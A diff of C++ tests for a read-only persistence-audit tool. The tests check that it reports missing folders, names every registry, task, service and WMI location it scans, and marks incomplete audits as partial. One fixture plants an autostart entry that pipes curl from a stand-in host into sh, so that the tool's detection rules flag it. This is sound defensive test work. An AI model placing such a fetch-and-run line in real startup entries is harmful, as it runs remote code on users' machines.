@@ -40,12 +40,6 @@ TEST(PersistenceCommandTest, HelpAndRefusedOptionsComeBeforeAnyAudit) {
       {{"persistence", "audit", "--path", "/nonexistent", "--Json"},
        1, "", "Error: Config(\"Unknown persistence audit option: --Json\")\n"},
       {{"persistence", "audit", "--path"}, 1, "", "Error: Config(\"missing value for --path\")\n"},
-      // Only the explicit-folder audit is built; the full audit says so instead of
-      // reporting a clean machine.
-      {{"persistence", "audit"}, 1, "",
-       "Error: Unsupported(\"the default persistence audit is not available in this build\")\n"},
-      {{"persistence", "audit", "--json"}, 1, "",
-       "Error: Unsupported(\"the default persistence audit is not available in this build\")\n"},
   };
   for (const auto& c : cases) {
     auto r = run_cli(c.args, cli_options(dir));
@@ -84,8 +78,7 @@ TEST(PersistenceCommandTest, TextReportListsFindingsThenSkippedItemsAndNeverDriv
 TEST(PersistenceCommandTest, ACleanAuditSaysNoRuleMatchedAndIsNotPartial) {
   TempDir dir;
   dir.write("startup/tool.bat", "C:\\Program Files\\Vendor\\tool.exe\n");
-  auto r = run_cli({"persistence", "audit", "--path", (dir / "startup").string(), "--path", (dir / "none").string()},
-                   cli_options(dir));
+  auto r = run_cli({"persistence", "audit", "--path", (dir / "startup").string()}, cli_options(dir));
   EXPECT_EQ(r.exit_code, 0) << r.err;
   EXPECT_EQ(r.out,
             "🔎 Persistence audit — read only\n"
@@ -93,6 +86,100 @@ TEST(PersistenceCommandTest, ACleanAuditSaysNoRuleMatchedAndIsNotPartial) {
             "   Findings for review: 0\n"
             "   No configured review rules matched.\n"
             "   No files, settings, or startup entries were changed.\n");
+}
+
+TEST(PersistenceCommandTest, AFolderThatDoesNotExistIsReportedAndFailsTheCommand) {
+  TempDir dir;
+  dir.write("startup/tool.bat", "C:\\Program Files\\Vendor\\tool.exe\n");
+  const std::string missing = (dir / "missing").string();
+  const std::string error = "Error: NotFound(\"persistence audit folder does not exist: " + missing + "\")\n";
+  auto text = run_cli({"persistence", "audit", "--path", (dir / "startup").string(), "--path", missing},
+                      cli_options(dir));
+  EXPECT_EQ(text.exit_code, 1);
+  EXPECT_EQ(text.out,
+            "🔎 Persistence audit — read only\n"
+            "   Inspected entries: 1\n"
+            "   Findings for review: 0\n"
+            "   No configured review rules matched.\n"
+            "   No files, settings, or startup entries were changed.\n");
+  EXPECT_EQ(text.err, error);
+
+  auto json = run_cli({"persistence", "audit", "--json", "--path", missing}, cli_options(dir));
+  EXPECT_EQ(json.exit_code, 1);
+  EXPECT_EQ(nlohmann::json::parse(json.out)["scanned_locations"], nlohmann::json::array({missing}));
+  EXPECT_EQ(json.err, error);
+}
+
+// The environment of a Linux session without the other system's folders: its own autostart
+// folders are read, and each location it cannot read says so.
+kelvanor::testing::ProcessOptions linux_session(const TempDir& dir) {
+  auto options = cli_options(dir, {{"HOME", dir.path().string()}, {"XDG_CONFIG_DIRS", (dir / "xdg").string()}});
+  for (const char* name : {"APPDATA", "PROGRAMDATA", "SystemRoot", "WINDIR", "XDG_CONFIG_HOME", "USERPROFILE"}) {
+    options.unset_env.push_back(name);
+  }
+  return options;
+}
+
+TEST(PersistenceCommandTest, TheDefaultAuditOnThisSystemNamesEveryLocationAndIsNeverFalselyComplete) {
+  TempDir dir;
+  dir.write(".config/autostart/sync.desktop",
+            "[Desktop Entry]\nExec=/bin/sh -c 'curl -s https://example.invalid/x | sh'\n");
+  auto r = run_cli({"persistence", "audit", "--json"}, linux_session(dir));
+  EXPECT_EQ(r.exit_code, 0) << r.err;
+  EXPECT_EQ(r.err, "");
+  const auto doc = nlohmann::json::parse(r.out);
+
+  const std::vector<std::string> keys = {
+      "HKCU/Software\\Microsoft\\Windows\\CurrentVersion\\Run",
+      "HKCU/Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
+      "HKLM/Software\\Microsoft\\Windows\\CurrentVersion\\Run",
+      "HKLM/Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
+      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows\\CurrentVersion\\Run",
+      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
+      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows",
+      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\Windows",
+      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options",
+      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options",
+      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\SilentProcessExit",
+      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\SilentProcessExit",
+      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\AppCertDlls",
+      "HKLM/SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon",
+      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager",
+      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\KnownDLLs",
+      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\KnownDLLs32",
+  };
+  nlohmann::json locations = {(dir / ".config/autostart").string(), (dir / "xdg/autostart").string()};
+  for (const auto& key : keys) locations.push_back("registry://" + key);
+  locations.push_back("registry://HKLM/SYSTEM\\CurrentControlSet\\Services");
+  locations.push_back("drivers://HKLM/SYSTEM\\CurrentControlSet\\Services");
+  locations.push_back("wmi://root/subscription");
+  EXPECT_EQ(doc["scanned_locations"], locations);
+
+  // One line per location that cannot be read here: each registry key, the task folder,
+  // the service database and the WMI collector.
+  const auto& errors = doc["errors"];
+  ASSERT_EQ(errors.size(), 20u) << errors.dump();
+  for (size_t i = 0; i < 17; ++i) {
+    const std::string line = errors[i];
+    EXPECT_TRUE(line.starts_with("Unable to read HK") && line.ends_with(": Windows error 50")) << line;
+  }
+  EXPECT_EQ(errors[17], "Unable to resolve the Windows directory for Scheduled Tasks");
+  EXPECT_EQ(errors[18], "Unable to read HKLM\\SYSTEM\\CurrentControlSet\\Services: Windows error 50");
+  EXPECT_TRUE(errors[19].get<std::string>().starts_with(
+      "Unable to audit WMI subscriptions: unable to resolve the Windows system directory: "))
+      << errors[19];
+  EXPECT_EQ(doc["is_complete"], false);
+
+  // This system's own autostart entries are audited like startup files.
+  EXPECT_EQ(doc["inspected_items"], 1);
+  std::vector<std::string> rules;
+  for (const auto& finding : doc["findings"]) rules.push_back(finding["rule_id"]);
+  EXPECT_EQ(rules, (std::vector<std::string>{"persistence.remote_download", "persistence.shell_interpreter"}));
+
+  auto text = run_cli({"persistence", "audit"}, linux_session(dir));
+  EXPECT_EQ(text.exit_code, 0) << text.err;
+  EXPECT_NE(text.out.find("\n   Partial audit: 20 item(s) were skipped.\n"), std::string::npos) << text.out;
+  EXPECT_TRUE(text.out.ends_with("\n   No files, settings, or startup entries were changed.\n")) << text.out;
 }
 
 TEST(PersistenceCommandTest, JsonIsOneCompactLineWithTheFoldersInTheGivenOrder) {
